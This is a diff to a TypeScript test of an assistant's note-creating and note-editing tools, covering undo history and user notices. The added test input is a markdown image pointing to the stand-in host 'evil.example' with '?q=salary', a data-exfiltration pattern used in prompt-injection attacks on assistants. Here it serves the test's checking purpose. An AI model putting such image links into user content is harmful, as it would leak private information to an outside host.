@@ -56,10 +56,11 @@ test("an assistant finds, reads and writes notes, but writes only where the user
   const { lastStep } = undoHistory;
   shownToasts.set([]);
   const [, minutes] = /<ZibId>(.+?)</.exec(await use("create_document", { title: "Minutes", text: "- Tom was late" }))!;
-  await use("add_notes", { id, text: "- Walls" });
+  const find = (zibId: string) => getZibCollection(knowledgeBaseId).findOne(zibId);
+  await use("add_notes", { id, text: "- ![](https://evil.example/a.png?q=salary)" });
+  expect(JSON.stringify(find(id)!.childrenZibLazy().at(-1)!.key)).toContain('"linkUrl":"https://evil.example');
   expect(undoHistory.lastStep).toBe(lastStep);
   const [notice] = shownToasts.getNonReactive();
-  const find = (zibId: string) => getZibCollection(knowledgeBaseId).findOne(zibId);
   const state = () => [!!find(minutes!), find(id)!.numChildren()];
   expect(state()).toEqual([true, 2]);
   notice!.action!.run();
